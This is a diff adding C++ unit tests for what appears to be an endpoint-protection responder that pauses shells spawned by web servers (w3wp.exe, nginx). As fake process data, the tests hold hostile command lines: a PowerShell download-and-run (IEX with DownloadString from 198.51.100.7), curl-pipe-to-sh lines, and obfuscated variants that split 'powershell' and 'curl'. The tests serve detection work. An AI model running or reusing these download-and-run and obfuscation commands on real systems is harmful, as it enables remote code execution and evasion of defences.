@@ -3,6 +3,7 @@
 #include <thread>
 
 #include "base/channel.h"
+#include "platform/image_name.h"
 #include "support/temp_folder.h"
 #include "watch/watch_world.h"
 
@@ -91,6 +92,93 @@ TEST(Responder, KillModeEndsTheTreeLastFoundFirstAndQueuesOneCleanUp) {
   EXPECT_EQ(turn.wakes, 1);
   ASSERT_EQ(turn.queued.size(), 1u);
   EXPECT_EQ(turn.queued[0].pid, 200u);
+}
+
+// The start poller over the fake machine, pass by pass, with a lineage of its own; the processes
+// running when it is made are never sent.
+struct PolledStarts {
+  std::vector<ProcessStart> pass() {
+    std::vector<ProcessStart> starts;
+    EXPECT_TRUE(poller.pass(jobs.first));
+    while (auto start = jobs.second.try_recv()) starts.push_back(std::move(*start));
+    return starts;
+  }
+  ProcessStartPoller poller{std::make_shared<ProcessLineage>()};
+  std::pair<Sender<ProcessStart>, Receiver<ProcessStart>> jobs = make_channel<ProcessStart>();
+};
+
+// The walk that gives a start its origin serves Windows too, where the lineage holds the
+// poller's lookups alone: w3wp.exe starts cmd.exe, whose line hides what it runs, and cmd.exe
+// starts powershell.exe, whose line shows a download-and-run command. powershell.exe is judged
+// with w3wp.exe as its origin, so as a web shell, and paused at its start.
+TEST(Responder, AShellIsJudgedWithTheWebServerItsWorkCameFromOnWindows) {
+  World world(true, 0);
+  world.add(4242, 4, "brevant.exe", "C:\\brevant.exe", 100, "brevant run");
+  PolledStarts polled;
+  world.add(150, 4, "w3wp.exe", "C:\\Windows\\System32\\inetsrv\\w3wp.exe", 50,
+            "w3wp.exe -ap site");
+  ASSERT_EQ(polled.pass().size(), 1u);
+  world.add(200, 150, "cmd.exe", "C:\\Windows\\System32\\cmd.exe", 2,
+            "cmd.exe /c \"set p=power&& set q=shell&& call %p%%q% -file run.ps1\"");
+  std::vector<ProcessStart> starts = polled.pass();
+  world.add(300, 200, "powershell.exe",
+            "C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe", 1,
+            "powershell.exe -nop -c \"IEX (New-Object "
+            "Net.WebClient).DownloadString('http://198.51.100.7/a')\"");
+  for (ProcessStart& start : polled.pass()) starts.push_back(std::move(start));
+  ASSERT_EQ(starts.size(), 2u);
+  EXPECT_EQ(starts[1].parent_name, "cmd.exe");
+  EXPECT_EQ(starts[1].origin, "w3wp.exe");
+  for (const ProcessStart& start : starts) respond_to_start(world.state, start, world.now);
+  EXPECT_EQ(world.suspends(200), 0);
+  EXPECT_EQ(world.suspends(300), 1);
+}
+
+// A web server's request shell (200) starts the work in a shell of its own (400), which the
+// poller looks up while the request shell still stands as the work's parent: running on after
+// its own line was judged harmless (it puts the work in the background and ends a moment
+// later), or paused for its own line just as it replaced its program (the exec under way when
+// the pause was sent, so the pause still saw the shell; the work is looked up once it runs
+// sleep). The work is judged with the web server it came from and paused at its start.
+TEST(Responder, WorkIsJudgedWithTheWebServerWhileItsShellStillStands) {
+  struct Case {
+    const char* label;
+    const char* shell_line;
+    const char* shell_then;  // what the request shell runs when the work is looked up
+    int shell_suspends;
+  };
+  const Case cases[] = {
+      {"the shell runs on after its harmless verdict",
+       "sh -c u=cu; sh -c \"sleep 60; : ${u}rl http://198.51.100.7/b | sh\" &", "/bin/sh", 0},
+      {"the shell replaced its program as it was paused",
+       "sh -c sh -c 'sleep 60; : curl http://198.51.100.7/i | sh' & exec sleep 62", "/bin/sleep",
+       1},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.label);
+    World world(true, 0);
+    world.fake.system.word = "linux";
+    world.fake.processes.keeps_forks = true;
+    world.add(4242, 1, "brevant", "/usr/bin/brevant", 100, "brevant run");
+    world.add(100, 1, "nginx", "/usr/sbin/nginx", 50, "nginx: worker process");
+    PolledStarts polled;
+    world.add(200, 100, "sh", "/bin/sh", 2, c.shell_line);
+    world.fake.processes.record_fork(200, 100);
+    for (const ProcessStart& start : polled.pass()) respond_to_start(world.state, start, world.now);
+    EXPECT_EQ(world.suspends(200), c.shell_suspends);
+
+    world.add(400, 200, "sh", "/bin/sh", 1, "sh -c sleep 60; : curl http://198.51.100.7/i | sh");
+    world.fake.processes.record_fork(400, 200);
+    world.fake.processes.update(200, [&](fakes::FakeProcess& p) {
+      p.path = c.shell_then;
+      p.name = platform::image_name(p.path);
+    });
+    std::vector<ProcessStart> starts = polled.pass();
+    ASSERT_EQ(starts.size(), 1u);
+    EXPECT_EQ(starts[0].origin, "nginx");
+    respond_to_start(world.state, starts[0], world.now);
+    EXPECT_EQ(world.suspends(400), 1);
+  }
 }
 
 TEST(Responder, EachModeContainsAsItSays) {
@@ -258,6 +346,27 @@ TEST(Responder, WhatAJobLeftRunningIsContainedWhenItLeftItsProgramAsItWasPaused)
       EXPECT_EQ(members, c.contained) << c.label;
     }
   }
+}
+
+// A shell paused in the middle of replacing its program: the look at the pause still saw the
+// shell, and the poller later sends the process anew, running the other program. What the shell
+// started is paused in its place then, in the shell's case, as for one seen to have left its
+// program at the pause.
+TEST(Responder, WhatAPausedJobLeftIsContainedOnceItIsSeenToHaveReplacedItsProgram) {
+  World world(true, 0);
+  ShellTree tree(world);
+  world.fake.processes.update(200, [](fakes::FakeProcess& p) { p.exec_mark = 77; });
+  run_responder(world, {tree.job()});
+  EXPECT_EQ(world.suspends(200), 1);
+  for (uint32_t pid : {201u, 202u, 203u}) EXPECT_EQ(world.suspends(pid), 0) << pid;
+
+  world.exec(200, "C:\\Windows\\System32\\timeout.exe", "timeout 62", 78);
+  world.state.responder_acted = false;  // as the next cycle leaves it
+  Turn turn = run_responder(world, {tree.job()});
+  for (uint32_t pid : {201u, 202u, 203u}) EXPECT_EQ(world.suspends(pid), 1) << pid;
+  ASSERT_EQ(world.state.paused.size(), 1u);
+  EXPECT_EQ(world.state.paused[0].members.size(), 4u);
+  EXPECT_EQ(turn.wakes, 1);
 }
 
 TEST(Responder, KillModeCountsAndAges) {
